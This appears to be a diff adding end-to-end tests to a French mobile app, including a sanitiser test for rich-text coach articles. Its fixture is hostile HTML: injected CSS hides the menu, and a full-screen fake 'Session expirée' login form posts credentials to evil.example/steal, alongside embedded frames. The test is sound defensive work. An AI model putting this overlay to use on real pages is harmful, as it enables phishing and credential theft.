@@ -6,6 +6,7 @@ import Database from 'better-sqlite3';
 import type { Page } from 'playwright-core';
 import { describe, expect, it } from 'vitest';
 import { violations } from './axe';
+import { MENU_BUTTONS } from '../../app/view/MainMenu';
 import { byDataId, openApp, type AppPage } from './harness';
 import { useTestServer } from './suite';
 
@@ -42,11 +43,11 @@ function publishNews(title: string): number {
   });
 }
 
-function publishCoach(title: string): void {
+function publishCoach(title: string, content = `<p>${title} : trois conseils.</p>`): void {
   withDb((db) =>
     db
       .prepare(`INSERT INTO coach_articles (title, published, date_text, picture, content, description) VALUES (?, '2030-01-01 08:00:00', ?, '', ?, '')`)
-      .run(title, '1 Janvier 2030', `<p>${title} : trois conseils.</p>`),
+      .run(title, '1 Janvier 2030', content),
   );
 }
 
@@ -341,6 +342,104 @@ describe('favourites, news and coach across launches', () => {
       await page.locator('#CoachBtn').click();
       await coachRows(page).locator('.kv-new-marker').first().waitFor({ state: 'visible' });
       await clean('coach list');
+    } finally {
+      await app.context.close();
+    }
+  });
+});
+
+describe('hostile rich text', () => {
+  // A coach article that restyles the app and draws a fake sign-in over it.
+  const HOSTILE = [
+    '<style>#MenuItems, ion-button, .kv-menu-btn { display: none !important; }</style>',
+    '<div class="kv-affiliation" style="position: fixed; inset: 0; z-index: 99999; background: #fff">',
+    '<form action="https://evil.example/steal"><h1>Session expirée</h1><input name="login" placeholder="Identifiant">',
+    '<input type="password" name="pw"><select name="s"><option>x</option></select><textarea></textarea><button>Se connecter</button></form></div>',
+    '<iframe src="https://evil.example/"></iframe><object data="https://evil.example/x"></object>',
+    '<h2>Bien s’étirer</h2><p>Un <em>conseil</em> et un <strong>autre</strong>.</p><ul><li>un</li></ul><ol><li>deux</li></ol>',
+    '<p><img src="/resources/icon-192.png" alt="étirement"> <a href="https://example.org/">en savoir plus</a></p>',
+    '<table><tbody><tr><th>Série</th><td>3 × 10</td></tr></tbody></table>',
+  ].join('');
+
+  it('keeps what an article needs; styles, forms, fields, buttons and frames go; nothing is drawn outside it; the menu keeps its nine buttons', async () => {
+    publishCoach('Article piégé', HOSTILE);
+    const app = await openApp(server, { viewport: SHOT_PHONE });
+    const { page, errors } = app;
+    try {
+      await launched(app);
+      await page.locator('#CoachBtn').click();
+      await coachRows(page).filter({ hasText: 'Article piégé' }).click();
+      const content = byDataId(page, 'CoachDetail').locator('.kv-article-content');
+      await content.locator('h2').waitFor({ state: 'visible' });
+      const tags = await content.evaluate((c) => [...new Set([...c.querySelectorAll('*')].map((e) => e.localName))].sort());
+      for (const kept of ['a', 'em', 'h1', 'h2', 'img', 'li', 'ol', 'p', 'strong', 'table', 'td', 'th', 'ul']) expect(tags).toContain(kept);
+      for (const gone of ['style', 'form', 'input', 'select', 'option', 'textarea', 'button', 'iframe', 'object']) expect(tags).not.toContain(gone);
+      await expect(content.locator('[style]').count()).resolves.toBe(0);
+      // Every box of the article lies inside the article, and its centre shows the article itself.
+      const outside = await content.evaluate((c) => {
+        const box = c.getBoundingClientRect();
+        return [...c.querySelectorAll('*')]
+          .map((e) => [e.localName, e.getBoundingClientRect()] as const)
+          .filter(([, r]) => r.width > 0 && (r.left < box.left - 1 || r.top < box.top - 1 || r.right > box.right + 1 || r.bottom > box.bottom + 1))
+          .map(([n]) => n);
+      });
+      expect(outside).toEqual([]);
+      const onTop = await page.evaluate(() => {
+        const t = document.querySelector('[data-id="CoachDetail"] ion-toolbar')!.getBoundingClientRect();
+        return document.elementFromPoint(t.left + t.width / 2, t.top + t.height / 2)?.closest('ion-toolbar') !== null;
+      });
+      expect(onTop).toBe(true);
+      // A link tap goes to the system opener; the app's page stays where it is.
+      await page.evaluate(() => {
+        window.open = ((u?: string | URL) => {
+          (window as { opened?: string }).opened = String(u);
+          return null;
+        }) as typeof window.open;
+      });
+      const at = page.url();
+      await content.locator('a', { hasText: 'en savoir plus' }).click();
+      await expect.poll(() => page.evaluate(() => (window as { opened?: string }).opened)).toBe('https://example.org/');
+      expect(page.url()).toBe(at);
+      await home(page);
+      for (const { id } of MENU_BUTTONS) await expect(page.locator(`#${id}`).isVisible(), id).resolves.toBe(true);
+      expect(MENU_BUTTONS).toHaveLength(9);
+      expect(errors).toEqual([]);
+    } finally {
+      await app.context.close();
+    }
+  });
+});
+
+describe('pull to refresh', () => {
+  it('a long pull refreshes once, on release', async () => {
+    // The news prompt answered before: nothing covers the list.
+    const storage = { SettingsLocal: '1', 'SettingsLocal-1': JSON.stringify({ id: 1, isNewsNotified: 1 }) };
+    const app = await openApp(server, { viewport: SHOT_PHONE, storage });
+    const { page, requests } = app;
+    try {
+      await launched(app);
+      await page.locator('#NewsBtn').click();
+      await newsRows(page).first().waitFor({ state: 'visible' });
+      await page.waitForTimeout(400);
+      const sent = () => requests.filter((r) => r.path === '/mobile/news.php').length;
+      const before = sent();
+      const box = (await page.locator('#News ion-content').boundingBox())!;
+      const x = box.x + box.width / 2;
+      const y = box.y + 40;
+      await page.mouse.move(x, y);
+      await page.mouse.down();
+      await page.mouse.move(x, y + 40, { steps: 4 });
+      await page.mouse.move(x, y + 100, { steps: 6 });
+      await expect.poll(() => page.locator('#News .kv-pull-msg').textContent()).toBe('Lâcher pour mettre à jour...');
+      await page.mouse.move(x, y + 250, { steps: 15 });
+      await page.waitForTimeout(600);
+      await page.mouse.move(x, y + 450, { steps: 20 });
+      await page.waitForTimeout(600);
+      expect(sent()).toBe(before);
+      await page.mouse.up();
+      await expect.poll(sent).toBe(before + 1);
+      await page.waitForTimeout(800);
+      expect(sent()).toBe(before + 1);
     } finally {
       await app.context.close();
     }
